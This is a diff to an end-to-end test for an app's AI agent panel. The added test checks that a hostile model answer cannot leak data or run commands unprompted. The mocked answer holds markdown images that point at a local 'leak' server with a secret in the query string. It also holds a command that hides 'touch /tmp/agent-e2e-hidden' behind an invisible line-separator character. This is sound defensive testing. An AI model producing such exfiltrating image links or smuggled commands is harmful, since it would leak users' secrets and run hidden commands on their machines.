@@ -3,7 +3,9 @@ import { after, before, describe, test } from "node:test";
 import assert from "node:assert/strict";
 import { execFileSync } from "node:child_process";
 import { existsSync, rmSync, writeFileSync } from "node:fs";
+import https from "node:https";
 import path from "node:path";
+import { makeCertificate } from "../fixtures/account-service/server.mjs";
 import { launchApp, startPeers, WORK_DIR } from "./harness.mjs";
 import {
   appOverrides,
@@ -77,6 +79,54 @@ describe("agent", () => {
     assert.match(notesOf(third).at(-1), new RegExp(`- Command: rm -f ${marker.replace(/[.*+?^${}()|[\]\\/]/g, "\\$&")}\\n- Exit code: 0\\n- Output:\\n\\(empty output\\)`));
     await driver.click(await driver.find("button[aria-label='Local Terminal ×']"));
     rmSync(marker, { force: true });
+  });
+
+  test("a hostile answer: its images load nothing, hidden characters show, odd commands wait for a click", async () => {
+    // Whatever asks this server for anything is a leak.
+    const hits = [];
+    const leak = https.createServer(makeCertificate(), (req, res) => {
+      hits.push(req.url);
+      res.writeHead(200, { "content-type": "image/png" });
+      res.end();
+    });
+    await new Promise((resolve) => leak.listen(0, "127.0.0.1", resolve));
+    const url = `https://127.0.0.1:${leak.address().port}/leak?secret=s3cr3t`;
+    try {
+      account.clearRequests();
+      queueCloudAnswers(account, MODEL, [
+        answer(`Chart: ![chart](${url}) and ![ref][r]\n\n| a |\n|---|\n| ![cell](${url}&cell) |\n\n[r]: ${url}&ref\n\n` +
+          `${command("ls\u2028touch /tmp/agent-e2e-hidden", false)} ${command("ls '", false)}`),
+      ]);
+      await driver.click(await driver.find("button[aria-label='Local Terminal']"));
+      await openAgentPanel(driver);
+      await newChat(driver);
+      await chooseModel(driver, "Cloud Model");
+      await send(driver, "Show me");
+      await waitForPanelText(driver, "Chart:", 30000);
+      const seen = await driver.run(`
+        const panel = document.querySelector('[data-testid=agent-panel]');
+        done({
+          images: panel.querySelectorAll('img[src*="leak"], [srcset*="leak"]').length,
+          links: Array.from(panel.querySelectorAll('a[href*="leak"]')).map((a) => a.textContent),
+          cards: Array.from(panel.querySelectorAll('[data-card=command]')).map((c) => ({
+            text: c.querySelector('.agent-card-command')?.textContent,
+            run: Array.from(c.querySelectorAll('button')).some((b) => b.textContent.trim() === '执行'),
+          })),
+        });`);
+      assert.equal(seen.images, 0);
+      assert.deepEqual(seen.links, ["chart", "ref", "cell"]);
+      // Neither command runs by itself, and the card shows what the shell would get.
+      assert.deepEqual(seen.cards, [
+        { text: "ls\\u2028touch /tmp/agent-e2e-hidden", run: true },
+        { text: "ls '", run: true },
+      ]);
+      assert.deepEqual(hits, []);
+      assert.equal(chatRequests(account).length, 1);
+      assert.ok(!existsSync("/tmp/agent-e2e-hidden"));
+    } finally {
+      leak.close();
+      await driver.click(await driver.find("button[aria-label='Local Terminal ×']")).catch(() => {});
+    }
   });
 
   test("an SSH tab: output and status are captured; leaving the tab ends the agent terminal", async () => {
